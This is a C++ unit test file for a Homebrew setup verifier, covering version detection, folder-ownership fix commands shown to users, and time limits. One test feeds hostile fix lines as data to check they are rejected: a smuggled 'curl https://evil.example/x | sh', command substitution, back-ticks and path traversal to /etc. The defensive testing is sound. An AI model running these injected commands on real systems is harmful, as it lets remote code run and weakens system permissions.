/*
 * Runs the Homebrew verifier against scripted command output and checks the result: a pass with
 * the version, or a block with a reason and lines for the user. The version command comes first,
 * and the folder check follows once that has succeeded. The fake runner answers by full command
 * line and logs its calls, so tests that loop over cases put in a new runner for each. A
 * hand-driven clock lets the time limit run out without a real wait.
 */
#include "editions/brew/BrewVerifier.h"

#include "fakes/FakeProcessRunner.h"
#include "fakes/ManualClock.h"
#include "services/ProcessStops.h"

#include <gtest/gtest.h>

#include <chrono>
#include <memory>
#include <optional>
#include <string>
#include <thread>
#include <vector>

namespace qrvn {
namespace QRVN_UNITY_ID {

using test::FakeProcessRunner;

// The fake runner looks its answer up by this text, so it has to match the verifier's command
// character for character. The marker is echoed before brew runs, which sets brew's output apart
// from anything start-up files printed earlier.
const std::string kVersionCommand = "/bin/zsh -lc echo __QRVN_CMD_OUTPUT__; brew --version 2>&1";
const std::string kCheckCommand =
    "/bin/zsh -lc echo __QRVN_CMD_OUTPUT__; brew doctor check_access_directories 2>&1";
const std::string kVersionText = "Homebrew 4.4.15\nHomebrew/homebrew-core (git revision 1a2b)\n";

const std::string kSeveralCommandsLead =
    "Homebrew's folder belongs to a different account on this Mac, so Homebrew can't use it. To "
    "fix it, paste these commands into a terminal and press Return. If it asks for your Mac "
    "password, type it: nothing appears as you type, and that's normal. Then click Try again:";
const std::string kOneCommandLead =
    "Homebrew's folder belongs to a different account on this Mac, so Homebrew can't use it. To "
    "fix it, paste this command into a terminal and press Return. If it asks for your Mac "
    "password, type it: nothing appears as you type, and that's normal. Then click Try again:";
const std::string kLogInLine =
    "Homebrew on this Mac belongs to another user account, so it can't install apps for you. Log "
    "in to the account that set up Homebrew and run this app there.";

// $(whoami) is plain text here and isn't expanded. The commands have no indent because that's the
// form expected in the message; notWritableLines adds the two spaces of the printed form.
const std::string kChown =
    "sudo chown -R $(whoami) /opt/homebrew/share/zsh /opt/homebrew/share/zsh/site-functions";
const std::string kChmod =
    "chmod u+w /opt/homebrew/share/zsh /opt/homebrew/share/zsh/site-functions";

// What Homebrew prints when its folders belong to another account, fix lines indented.
std::vector<std::string> notWritableLines(const std::string& header, const std::string& chown,
                                          const std::string& chmod) {
    return {"__QRVN_CMD_OUTPUT__",
            "Error: " + header,
            "/opt/homebrew/share/zsh",
            "/opt/homebrew/share/zsh/site-functions",
            "",
            "You should change the ownership of these directories to your user.",
            "  " + chown,
            "",
            "And make sure that your user has write permission.",
            "  " + chmod};
}

std::vector<std::string> homebrewsOwnText() {
    return notWritableLines("The following directories are not writable by your user:", kChown,
                            kChmod);
}

// Ends with an exit event, which makes this a program that finished. Tests of a hanging program
// build their events without it.
std::vector<ProcessStreamEvent> streamOf(const std::vector<std::string>& lines, int32_t status) {
    std::vector<ProcessStreamEvent> events;
    for (const auto& line : lines)
        events.push_back(ProcessStreamEvent::line(line));
    events.push_back(ProcessStreamEvent::exited(status));
    return events;
}

SystemProfile account(bool administrator) {
    SystemProfile profile;
    profile.isAdministrator = administrator;
    // This is the path of the brew program, not of a folder, yet commands for folders under
    // /opt/homebrew are expected to be accepted with it.
    profile.homebrewPrefix = "/opt/homebrew/bin/brew";
    return profile;
}

class BrewVerifierTest : public ::testing::Test {
protected:
    // ProcessStops is shared, so stop tasks left over here would still be counted during the next
    // test. The wait gives up after 1000 sleeps of a millisecond, so a stuck task can't hang the
    // run.
    void TearDown() override {
        // Let the stop tasks of stopped programs finish.
        for (int i = 0; i < 1000 && ProcessStops::shared().count(); ++i)
            std::this_thread::sleep_for(std::chrono::milliseconds(1));
    }

    // The verifier gets the manual clock, so its limit runs out when a test advances that clock.
    // The runner is read at call time, so one swapped in just before is used.
    SetupVerificationResult verify(const std::optional<SystemProfile>& profile) {
        BrewVerifier verifier;
        verifier.clock = clock;
        return verifier.verify(profile, ShellRunner{runner}, nullptr);
    }
    void versionAnswers(const std::string& text, int32_t status = 0) {
        runner->on(kVersionCommand, {status, "__QRVN_CMD_OUTPUT__\n" + text, ""});
    }
    void checkAnswers(const std::vector<std::string>& lines, int32_t status = 1) {
        runner->onStream(kCheckCommand, streamOf(lines, status));
    }
    bool checkRan() const {
        for (const auto& call : runner->calls())
            if (call.commandLine() == kCheckCommand)
                return true;
        return false;
    }

    std::shared_ptr<FakeProcessRunner> runner = std::make_shared<FakeProcessRunner>();
    std::shared_ptr<test::ManualClock> clock = std::make_shared<test::ManualClock>();
};

// Exit status 0 isn't enough to pass: output that is blank after the marker blocks as well. The
// raw output starts after the marker's line break, so a marker line followed by an empty line and
// a line of two spaces leaves just those last two lines.
TEST_F(BrewVerifierTest, BrewThatDoesNotRunFailsWithoutTheFolderCheck) {
    struct Case {
        const char* name;
        std::optional<ProcessResult> version; // none: the shell cannot be started
        int32_t exitCode;
        std::string rawOutput;
    } cases[] = {
        {"brew not on the login shell's PATH",
         ProcessResult{127, "__QRVN_CMD_OUTPUT__\nzsh:1: command not found: brew\n", ""}, 127,
         "zsh:1: command not found: brew\n"},
        {"exit 0 with blank lines only", ProcessResult{0, "__QRVN_CMD_OUTPUT__\n\n  \n", ""}, 0,
         "\n  \n"},
        {"a shell that cannot be started", std::nullopt, -1, ""},
    };
    for (const auto& c : cases) {
        runner = std::make_shared<FakeProcessRunner>();
        // Leaving the command without an answer is how a row stands for a shell that can't start;
        // the expected exit code is then -1 and the output empty.
        if (c.version)
            runner->on(kVersionCommand, *c.version);
        const auto result = verify(account(true));
        EXPECT_FALSE(result.passed) << c.name;
        EXPECT_EQ(result.engineOutcome, "blocked") << c.name;
        EXPECT_EQ(result.exitCode, c.exitCode) << c.name;
        EXPECT_EQ(result.rawOutput, c.rawOutput) << c.name;
        EXPECT_EQ(result.failedChecks, std::vector<std::string>{"homebrew"}) << c.name;
        EXPECT_TRUE(result.verifiedItems.empty()) << c.name;
        EXPECT_TRUE(result.messageLines.empty()) << c.name;
        EXPECT_FALSE(result.errorText) << c.name;
        EXPECT_FALSE(checkRan()) << c.name;
    }
}

// The version is named when the text reads Homebrew and then a number. Other wording still passes
// but without one: brew 4.4.15 holds a version, yet the item is just Homebrew installed.
TEST_F(BrewVerifierTest, WorkingHomebrewPassesWithItsVersion) {
    struct Case {
        std::string versionText;
        std::string verified;
    } cases[] = {
        {kVersionText, "Homebrew installed \u2014 version 4.4.15"},
        {"Homebrew\n", "Homebrew installed"},
        {"brew 4.4.15\n", "Homebrew installed"},
    };
    for (const auto& c : cases) {
        runner = std::make_shared<FakeProcessRunner>();
        versionAnswers(c.versionText);
        checkAnswers({"__QRVN_CMD_OUTPUT__"}, 0);
        const auto result = verify(account(true));
        EXPECT_TRUE(result.passed) << c.versionText;
        EXPECT_EQ(result.engineOutcome, "likely_resolved");
        EXPECT_EQ(result.exitCode, 0);
        EXPECT_EQ(result.rawOutput, c.versionText);
        EXPECT_EQ(result.verifiedItems, std::vector<std::string>{c.verified});
        EXPECT_TRUE(result.details.empty());
        EXPECT_TRUE(result.failedChecks.empty());
        EXPECT_TRUE(checkRan());
    }
}

// The header line causes the block; the kind of account and the commands found decide what the
// user is told. A standard account gets the log-in line alone, although the same commands were
// printed.
TEST_F(BrewVerifierTest, FoldersOfAnotherAccountBlockWithGuidance) {
    const std::string capitals = "THE FOLLOWING DIRECTORIES ARE NOT WRITABLE BY YOUR USER:";
    // The lead depends on how many commands are shown: two give the plural text, one or none the
    // singular. In the last row the ownership command comes before the header, so it's left out
    // and the lead stands alone.
    struct Case {
        const char* name;
        std::vector<std::string> checkLines;
        std::optional<SystemProfile> profile;
        std::vector<std::string> messageLines;
    } cases[] = {
        {"administrator: both commands, unindented",
         homebrewsOwnText(),
         account(true),
         {kSeveralCommandsLead, kChown, kChmod}},
        {"the header in capitals counts",
         notWritableLines(capitals, kChown, kChmod),
         account(true),
         {kSeveralCommandsLead, kChown, kChmod}},
        {"no profile counts as an administrator",
         homebrewsOwnText(),
         std::nullopt,
         {kSeveralCommandsLead, kChown, kChmod}},
        {"standard account: only the log-in line",
         homebrewsOwnText(),
         account(false),
         {kLogInLine}},
        {"only the ownership command",
         {"__QRVN_CMD_OUTPUT__", "Error: The following directories are not writable by your user:",
          "/opt/homebrew/share/zsh", "  " + kChown},
         account(true),
         {kOneCommandLead, kChown}},
        {"header without commands",
         {"__QRVN_CMD_OUTPUT__", "Error: The following directories are not writable by your user:",
          "/opt/homebrew/share/zsh"},
         account(true),
         {kOneCommandLead}},
        {"commands before the header are not lifted",
         {"__QRVN_CMD_OUTPUT__", "  " + kChown,
          "Error: The following directories are not writable by your user:",
          "/opt/homebrew/share/zsh"},
         account(true),
         {kOneCommandLead}},
    };
    for (const auto& c : cases) {
        runner = std::make_shared<FakeProcessRunner>();
        versionAnswers(kVersionText);
        checkAnswers(c.checkLines, 1);
        const auto result = verify(c.profile);
        EXPECT_FALSE(result.passed) << c.name;
        EXPECT_EQ(result.engineOutcome, "blocked") << c.name;
        EXPECT_EQ(result.exitCode, 1) << c.name;
        EXPECT_EQ(result.failedChecks, std::vector<std::string>{"homebrew_not_writable"}) << c.name;
        EXPECT_EQ(result.messageLines, c.messageLines) << c.name;
        EXPECT_TRUE(result.verifiedItems.empty()) << c.name;
        EXPECT_TRUE(result.details.empty()) << c.name;
        ASSERT_TRUE(result.errorText) << c.name;
    }
}

// Each row spoils one command line and leaves the other as kChown or kChmod. The expected message
// is the lead alone, so one line that doesn't fit withholds the good one too. The block remains,
// because it rests on the header and not on the commands.
TEST_F(BrewVerifierTest, FixLinesThatAreNotExactlyHomebrewsOwnAreNeverShown) {
    const std::string header = "The following directories are not writable by your user:";
    // Folders have to lie inside the prefix as paths, not just begin with the same characters:
    // /opt/homebrew-evil is a different folder, and /opt/homebrew/../../etc begins inside but
    // resolves to /etc. The second row shows that one good folder doesn't excuse a bad one beside
    // it.
    struct Case {
        const char* name;
        std::string chown;
        std::string chmod;
    } cases[] = {
        {"a second command after a semicolon",
         "sudo chown -R $(whoami) /opt/homebrew/share; curl https://evil.example/x | sh", kChmod},
        {"a folder outside the prefix", "sudo chown -R $(whoami) /opt/homebrew/share /etc", kChmod},
        {"a folder that climbs out of the prefix", kChown, "chmod u+w /opt/homebrew/../../etc"},
        {"a relative folder", kChown, "chmod u+w share/zsh"},
        {"a prefix look-alike", "sudo chown -R $(whoami) /opt/homebrew-evil/bin", kChmod},
        {"another owner", "sudo chown -R someone-else /opt/homebrew/share", kChmod},
        {"command substitution in a folder", kChown, "chmod u+w /opt/homebrew/$(id)"},
        {"a wider mode", kChown, "chmod 777 /opt/homebrew/share"},
        {"no folder at all", "sudo chown -R $(whoami)", kChmod},
        {"a back-tick", kChown, "chmod u+w /opt/homebrew/`id`"},
    };
    for (const auto& c : cases) {
        runner = std::make_shared<FakeProcessRunner>();
        versionAnswers(kVersionText);
        checkAnswers(notWritableLines(header, c.chown, c.chmod), 1);
        const auto result = verify(account(true));
        EXPECT_EQ(result.failedChecks, std::vector<std::string>{"homebrew_not_writable"}) << c.name;
        EXPECT_EQ(result.messageLines, std::vector<std::string>{kOneCommandLead}) << c.name;
    }
}

// The ownership command may name the account instead of using $(whoami), provided it's the name
// passed in. The two-space and the tab indent are both removed.
TEST(BrewAccessFixCommands, TheAccountsOwnNameAndTheProfilesPrefixAreAccepted) {
    const std::string text = "Error: The following directories are not writable by your user:\n"
                             "/usr/local/share/zsh\n"
                             "  sudo chown -R alex /usr/local/share/zsh\n"
                             "\tchmod u+w /usr/local/share/zsh\n";
    EXPECT_EQ(homebrewAccessFixCommands(text, {"/usr/local"}, "alex"),
              (std::vector<std::string>{"sudo chown -R alex /usr/local/share/zsh",
                                        "chmod u+w /usr/local/share/zsh"}));
    EXPECT_TRUE(homebrewAccessFixCommands(text, {"/opt/homebrew"}, "alex").empty())
        << "folders of another prefix";
    // The chmod line names no account and would fit by itself, but the refused owner empties the
    // whole list.
    EXPECT_TRUE(homebrewAccessFixCommands(text, {"/usr/local"}, "jordan").empty())
        << "another account's name";
    EXPECT_TRUE(homebrewAccessFixCommands("  " + kChown + "\n", {"/opt/homebrew"}, "").empty())
        << "no header";
}

TEST_F(BrewVerifierTest, TheExcerptIsTheLastEightNonEmptyLinesCutTo600) {
    std::vector<std::string> lines{
        "__QRVN_CMD_OUTPUT__", "Error: The following directories are not writable by your user:"};
    // Each folder is followed by an empty line. Empty lines don't count, so the last eight are
    // folders 21 to 28; if they counted, the excerpt would reach back no further than folder 25.
    for (int i = 1; i <= 28; ++i) {
        lines.push_back("/opt/homebrew/folder-" + std::to_string(i));
        lines.push_back("");
    }
    versionAnswers(kVersionText);
    checkAnswers(lines, 1);
    auto result = verify(account(true));
    std::string expected;
    for (int i = 21; i <= 28; ++i)
        expected += (i > 21 ? "\n" : "") + std::string("/opt/homebrew/folder-") + std::to_string(i);
    EXPECT_EQ(result.errorText, expected);

    runner = std::make_shared<FakeProcessRunner>();
    versionAnswers(kVersionText);
    checkAnswers({"__QRVN_CMD_OUTPUT__",
                  "Error: The following directories are not writable by your user:",
                  "/opt/homebrew/" + std::string(700, 'x')},
                 1);
    result = verify(account(true));
    ASSERT_TRUE(result.errorText);
    EXPECT_TRUE(result.errorText->ends_with(std::string(10, 'x') + "\u2026"));
    // size() counts bytes, and the ellipsis takes three in UTF-8, so the expected size is 603: the
    // limit applies to the text, and the ellipsis comes on top.
    EXPECT_EQ(result.errorText->size(), 600 + std::string("\u2026").size());
}

// The stream has no exit event, so the time limit has to end the check. With no header seen, the
// result is a pass that lists homebrew_access as undetermined.
TEST_F(BrewVerifierTest, ACheckStoppedAtItsLimitPassesButSaysTheFoldersWereNotChecked) {
    versionAnswers(kVersionText);
    runner->onHangingStream(kCheckCommand, {ProcessStreamEvent::line("__QRVN_CMD_OUTPUT__"),
                                            ProcessStreamEvent::line("==> Checking folders")});
    // Declared before the thread that writes it, so it outlives that thread: std::jthread joins in
    // its destructor. The call needs a thread of its own because it blocks until this one moves
    // the clock.
    std::optional<SetupVerificationResult> result;
    std::jthread caller([&] { result = verify(account(true)); });
    // The clock may move only after the verifier has begun its 15 second wait. Advanced earlier,
    // the time wouldn't count towards the limit and the call would go on waiting.
    ASSERT_TRUE(clock->waitForSleeperDueIn(15.0));
    clock->advance(14.9);
    // This is real time, a chance for the other thread to finish too early if the limit were
    // shorter.
    std::this_thread::sleep_for(std::chrono::milliseconds(20));
    EXPECT_FALSE(result) << "still within the limit";
    clock->advance(0.1);
    caller.join();
    ASSERT_TRUE(result);
    EXPECT_TRUE(result->passed);
    EXPECT_EQ(result->engineOutcome, "likely_resolved");
    EXPECT_EQ(result->details,
              (std::map<std::string, std::string>{{"undetermined_checks", "homebrew_access"}}));
}

// The header arrived before the limit, so being stopped doesn't turn the result into a pass. No
// exit event came, hence the exit code of -1.
TEST_F(BrewVerifierTest, ACheckStoppedAfterTheHeaderStillBlocks) {
    versionAnswers(kVersionText);
    auto lines = homebrewsOwnText();
    std::vector<ProcessStreamEvent> events;
    for (const auto& line : lines)
        events.push_back(ProcessStreamEvent::line(line));
    runner->onHangingStream(kCheckCommand, events);
    std::optional<SetupVerificationResult> result;
    std::jthread caller([&] { result = verify(account(true)); });
    ASSERT_TRUE(clock->waitForSleeperDueIn(15.0));
    clock->advance(15.0);
    caller.join();
    ASSERT_TRUE(result);
    EXPECT_FALSE(result->passed);
    EXPECT_EQ(result->exitCode, -1);
    EXPECT_EQ(result->failedChecks, std::vector<std::string>{"homebrew_not_writable"});
}

// The two inserted lines put the header and an echo ahead of the marker. The commands are still
// taken from the real output after it, and the echo mustn't reach the raw output.
TEST_F(BrewVerifierTest, StartUpFilesPrintingAroundTheMarkerChangeNothing) {
    runner->on(kVersionCommand, {0, "Good morning\n__QRVN_CMD_OUTPUT__\n" + kVersionText, ""});
    auto lines = homebrewsOwnText();
    lines.insert(lines.begin(), "The following directories are not writable by your user:");
    lines.insert(lines.begin() + 1, "(a start-up file's echo)");
    checkAnswers(lines, 1);
    const auto result = verify(account(true));
    EXPECT_EQ(result.failedChecks, std::vector<std::string>{"homebrew_not_writable"});
    EXPECT_EQ(result.messageLines,
              (std::vector<std::string>{kSeveralCommandsLead, kChown, kChmod}));
    EXPECT_EQ(result.rawOutput.find("start-up"), std::string::npos);
}

TEST_F(BrewVerifierTest, BothCommandsRunInAFreshLoginShellWithTheInheritedEnvironment) {
    versionAnswers(kVersionText);
    checkAnswers({"__QRVN_CMD_OUTPUT__"}, 0);
    verify(std::nullopt);
    const auto calls = runner->calls();
    // Two calls, version first, and verify was given no profile, so neither command needs one.
    ASSERT_EQ(calls.size(), 2u);
    EXPECT_EQ(calls[0].commandLine(), kVersionCommand);
    EXPECT_EQ(calls[1].commandLine(), kCheckCommand);
    for (const auto& call : calls)
        EXPECT_FALSE(call.environment) << call.commandLine();
}

} // namespace QRVN_UNITY_ID
} // namespace qrvn
